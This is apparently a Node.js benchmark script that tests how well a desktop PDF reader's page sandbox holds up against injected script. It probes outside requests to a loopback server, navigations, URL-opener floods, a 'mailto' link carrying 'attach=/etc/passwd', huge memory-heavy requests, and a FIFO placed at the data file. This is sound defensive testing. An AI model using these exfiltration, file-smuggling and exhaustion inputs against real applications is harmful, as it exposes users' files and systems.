// Probes of what a script that got into the page can make the reader do, in the real window
// (the app tests' harness and page driver), each measured on the executable at
// $LEAFMERE_BIN / $LEAFMERE_PAGE_DRIVER_BIN (default build/): outside requests, navigations and
// hand-offs, the host's peak memory under large byte requests, a large bridge message, and the
// data file. "Outside" is a loopback server. Prints one Markdown table row per probe.
//
//   node bench/page-guard-probes.mjs [label]
import { execFileSync } from 'node:child_process';
import { existsSync, mkdirSync, readFileSync, readdirSync, statSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import { join, relative } from 'node:path';
import { REPO, startDesktop, waitFor } from '../tests/app/harness.mjs';
import { launchDriven, webProcessOf } from '../tests/app/page-driver.mjs';
import { registerUrlHandler } from '../tests/app/url-handler.mjs';
import { writePaddedPdf, writeSparsePdf } from '../tests/fixtures/padded-pdf.mjs';

const BOOT_DONE = /CONSOLE \w+ leafmere: boot done/;
const label = process.argv[2] ?? 'build';
const rows = [];
const row = (probe, result) => {
  rows.push(`| ${probe} | ${result} |`);
  console.error(`${probe}: ${result}`);
};

const status = (pid, field) => Number(new RegExp(`${field}:\\s+(\\d+)`).exec(readFileSync(`/proc/${pid}/status`, 'utf8'))[1]);
const mb = (kb) => `${Math.round(kb / 1024)} MB`;
// Everything the process read through read(2) and its kin, files and sockets alike.
const bytesRead = (pid) => Number(/rchar:\s+(\d+)/.exec(readFileSync(`/proc/${pid}/io`, 'utf8'))[1]);
const resetPeak = (pid) => writeFileSync(`/proc/${pid}/clear_refs`, '5');

async function outside() {
  let connections = 0;
  const server = createServer((req, res) => res.end(req.url.endsWith('.js') ? 'window.outsideRan = typeof window.__LEAFMERE__;' : 'outside'));
  server.on('connection', () => (connections += 1));
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { origin: `http://127.0.0.1:${server.address().port}`, connections: () => connections, close: () => { server.closeAllConnections(); server.close(); } };
}

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

async function pageProbes() {
  const desk = await startDesktop();
  const out = await outside();
  const opened = registerUrlHandler(desk);
  try {
    const app = launchDriven(desk);
    await app.waitForConsole(BOOT_DONE);
    const pid = app.child.pid;
    const r = await app.evaluate(`
      const o = ${JSON.stringify(out.origin)};
      const settle = (el, parent) => new Promise((resolve) => { el.onload = () => resolve('loaded'); el.onerror = () => resolve('blocked'); parent.append(el); setTimeout(() => resolve('no answer'), 3000); });
      const fetched = await fetch(o + '/data').then(() => 'loaded', () => 'blocked');
      const posted = await fetch(o + '/post', { method: 'POST', body: 'x' }).then(() => 'loaded', () => 'blocked');
      const script = await settle(Object.assign(document.createElement('script'), { src: o + '/remote.js' }), document.head);
      const image = await settle(Object.assign(new Image(), { src: o + '/p.png' }), document.body);
      const socket = await new Promise((resolve) => { try { const ws = new WebSocket(o.replace('http', 'ws') + '/s'); ws.onopen = () => resolve('open'); ws.onerror = () => resolve('blocked'); } catch { resolve('blocked'); } });
      return { fetched, posted, script: script + (window.outsideRan ? ' (ran; bridge ' + window.outsideRan + ')' : ''), image, socket };
    `);
    row('outside fetch / POST', `${r.fetched} / ${r.posted}`);
    row('remote <script src=http://…>', r.script);
    row('outside image / WebSocket', `${r.image} / ${r.socket}`);
    row('connections reaching the outside server', String(out.connections()));

    let before = opened().length;
    await app.evaluate(`const f = document.createElement('iframe'); f.src = ${JSON.stringify(out.origin)} + '/frame'; document.body.append(f); await new Promise((r) => setTimeout(r, 2500)); f.remove(); return 1;`);
    await sleep(1500);
    row('<iframe src=http://…> handed to the browser', opened().slice(before).some((u) => u.includes('/frame')) ? 'yes' : 'no');

    before = opened().length;
    // The driver's script counts as the user's input for a moment; the navigation comes later.
    await app.evaluate(`setTimeout(() => { location.href = ${JSON.stringify(out.origin)} + '/away'; }, 1500); await new Promise((r) => setTimeout(r, 4000)); return 1;`);
    await sleep(1500);
    row('script-set location.href = http://… handed over', opened().slice(before).some((u) => u.includes('/away')) ? 'yes' : 'no');

    before = opened().length;
    const burst = await app.evaluate(`
      const all = await Promise.all(Array.from({ length: 16 }, (_, i) => __LEAFMERE__.opener.openUrl('https://www.buymeacoffee.com/leafmere?n=' + i).then(() => 'ok', String)));
      return all.filter((a) => a === 'ok').length;
    `);
    await sleep(3000);
    row('16 opener calls at once: accepted / programs started', `${burst} / ${opened().length - before}`);

    await sleep(1200);
    before = opened().length;
    await app.evaluate(`return __LEAFMERE__.opener.openUrl('mailto:a@b.test?attach=/etc/passwd').then(() => 'ok', String);`);
    await waitFor(() => opened().length > before, { timeout: 10000 }).catch(() => {});
    row('mailto:a@b.test?attach=/etc/passwd reaches the mail program as', '`' + (opened().slice(before)[0] ?? 'nothing') + '`');

    // 16 MB read_pdf_bytes.
    const pdf16 = join(desk.root, 'sixteen.pdf');
    writePaddedPdf(pdf16, 16 * 1024 * 1024);
    resetPeak(pid);
    const base = status(pid, 'VmRSS');
    const bytes = await app.evaluate(`
      const t0 = performance.now();
      const answer = await __LEAFMERE__.invoke('read_pdf_bytes', { path: ${JSON.stringify(pdf16)} }).then((v) => v.length, String);
      return { answer, ms: Math.round(performance.now() - t0) };
    `, { timeout: 120000 });
    row('read_pdf_bytes of a 16 MB file: host peak (from RSS) / time', `${mb(status(pid, 'VmHWM'))} (from ${mb(base)}) / ${bytes.ms} ms, answer ${bytes.answer}`);

    // 40 concurrent 32 MiB chunks through the app scheme.
    const pdf40 = writeSparsePdf(join(desk.root, 'forty.pdf'), 40 * 1024 * 1024);
    resetPeak(pid);
    const chunks = await app.evaluate(`
      const one = () => fetch('app://main/__bridge/read_pdf_chunk', { method: 'POST', body: JSON.stringify({ path: ${JSON.stringify(pdf40)}, offset: 0, len: 33554432 }) })
        // The body is let go unread: a response held unread keeps its bytes counted as in flight.
        .then(async (r) => { if (!r.ok) return r.status + ' ' + await r.text(); await r.body.cancel(); return 'ok'; }, String);
      const all = await Promise.all(Array.from({ length: 40 }, one));
      const counts = {};
      for (const a of all) counts[a] = (counts[a] ?? 0) + 1;
      return counts;
    `, { timeout: 300000 }).catch((e) => e.message);
    row('40 concurrent 32 MiB chunk requests (app scheme): host peak / answers', `${mb(status(pid, 'VmHWM'))} / ${JSON.stringify(chunks)}`);

    // A 50 MB message.
    const big = await app.evaluate(`
      const text = JSON.stringify({ op: 'app:version', label: 'main', args: { pad: 'x'.repeat(50 * 1000 * 1000) } });
      const t0 = performance.now();
      const answer = await window.webkit.messageHandlers.leafmere.postMessage(text);
      const ms = Math.round(performance.now() - t0);
      return { ms, answer: JSON.parse(answer), next: await __LEAFMERE__.app.getVersion() };
    `, { timeout: 120000 }).catch((e) => ({ ms: '?', answer: e.message, next: '?' }));
    row('a 50 MB bridge message: answered in / answer / next message', `${big.ms} ms / ${JSON.stringify(big.answer)} / ${big.next}`);

    // Navigating the main frame to about:blank.
    await app.evaluate(`setTimeout(() => { location.href = 'about:blank'; }, 1500); return 1;`).catch(() => {});
    await sleep(1500);
    await sleep(2500);
    const blank = await app.evaluate(`return location.href;`, { timeout: 20000 }).catch((e) => 'no answer: ' + e.message);
    row('main frame to about:blank: the page is then at', '`' + blank + '`');

    await desk.closeWindow();
    await app.waitForExit().catch(() => {});
  } finally {
    out.close();
    await desk.stop();
  }
}

/**
 * Two asset requests that the page never reads: for a 1 GB file, and for a file of the largest
 * size the interface asks for in one request (64 MiB). Each in a reader of its own, so what
 * one leaves in flight does not weigh on the next or on the other probes.
 */
async function assetProbes() {
  for (const [name, size] of [['a 1 GB file', 1024 * 1024 * 1024], ['a 64 MiB file', 64 * 1024 * 1024]]) {
    const desk = await startDesktop();
    try {
      const app = launchDriven(desk);
      await app.waitForConsole(BOOT_DONE);
      const pid = app.child.pid;
      const web = webProcessOf(pid);
      const pdf = writeSparsePdf(join(desk.root, 'unread.pdf'), size);
      resetPeak(pid);
      if (web) resetPeak(web);
      const base = status(pid, 'VmRSS');
      const read0 = bytesRead(pid);
      const heldAnswer = await app.evaluate(`
        window.__held = [];
        const url = __LEAFMERE__.path.convertFileSrc(${JSON.stringify(pdf)});
        const statuses = [];
        for (let i = 0; i < 2; i++) fetch(url).then((r) => (window.__held.push(r), statuses.push(r.status)), (e) => statuses.push(String(e)));
        await new Promise((r) => setTimeout(r, 8000));
        return 'statuses within 8 s: ' + (statuses.join(', ') || 'none');
      `, { timeout: 120000 }).catch(() => 'the page gave no answer within 120 s');
      // WebKit goes on pulling a served file out of the host after the page stopped looking:
      // the peak is taken once the host has read less than 1 MiB in two seconds.
      for (let last = -Infinity, t0 = Date.now(); bytesRead(pid) - last > 1048576 && Date.now() - t0 < 180000; ) {
        last = bytesRead(pid);
        await sleep(2000);
      }
      row(`two unread asset requests for ${name}: host peak (from RSS) / web process peak / read by the host`,
        `${mb(status(pid, 'VmHWM'))} (from ${mb(base)}) / ${web ? mb(status(web, 'VmHWM')) : '?'} / ${mb((bytesRead(pid) - read0) / 1024)} (${heldAnswer})`);
      await app.stop?.();
    } finally {
      await desk.stop();
    }
  }
}

async function dataProbes() {
  const desk = await startDesktop();
  try {
    const app = launchDriven(desk, [join(REPO, 'tests', 'fixtures', 'out', 'pages-6.pdf')]);
    await app.waitForConsole(BOOT_DONE);
    await waitFor(() => desk.readDataJson()?.recents?.[0]?.thumb, { timeout: 60000 });
    const mode = (p) => (statSync(p).mode & 0o777).toString(8).padStart(4, '0');
    row('data.json / its folder mode', `${mode(desk.dataFile)} / ${mode(join(desk.dataFile, '..'))}`);
    const answer = await app.evaluate(`return __LEAFMERE__.invoke('save_data', { content: 'not json' }).then(() => 'accepted', String);`);
    const copies = readdirSync(join(desk.dataFile, '..')).filter((n) => n.includes('corrupt'));
    await app.evaluate(`return __LEAFMERE__.invoke('save_data', { content: '{}' }).then(() => 'accepted', String);`);
    const copies2 = readdirSync(join(desk.dataFile, '..')).filter((n) => n.includes('corrupt'));
    row('save_data("not json"): answer / .corrupt copies after a following save', `${answer} / ${copies2.length}`);
    await desk.closeWindow();
    await app.waitForExit();
    const written = [];
    const walk = (dir) => {
      if (!existsSync(dir)) return;
      for (const e of readdirSync(dir, { withFileTypes: true })) {
        const p = join(dir, e.name);
        if (e.isDirectory()) walk(p);
        else written.push(relative(desk.home, p));
      }
    };
    walk(desk.home);
    const ours = written.filter((f) => /com\.tovaro\.app/.test(f));
    const folders = [...new Set(ours.map((f) => f.split('/').slice(0, 4).join('/')))];
    row('files under com.tovaro.app folders after a session', `${ours.length} (${folders.join(', ')})`);
    copies.length; // eslint quiet

    // A FIFO at data.json.
    execFileSync('rm', ['-rf', join(desk.dataFile, '..')]);
    mkdirSync(join(desk.dataFile, '..'), { recursive: true });
    execFileSync('mkfifo', [desk.dataFile]);
    const app2 = launchDriven(desk);
    const booted = await app2.waitForConsole(BOOT_DONE, { timeout: 20000 }).then(() => 'boots', () => 'no boot within 20 s (host stuck in open)');
    let save = 'not asked';
    if (booted === 'boots') save = await app2.evaluate(`return __LEAFMERE__.invoke('save_data', { content: '{}' }).then(() => 'accepted', String);`, { timeout: 20000 }).catch(() => 'no answer within 20 s');
    row('FIFO at data.json: start / save_data', `${booted} / ${save}`);
    await app2.stop?.();
  } finally {
    await desk.stop();
  }
}

await pageProbes();
await assetProbes();
await dataProbes();
console.log(`\n| Probe (${label}) | Result |\n|---|---|\n${rows.join('\n')}`);
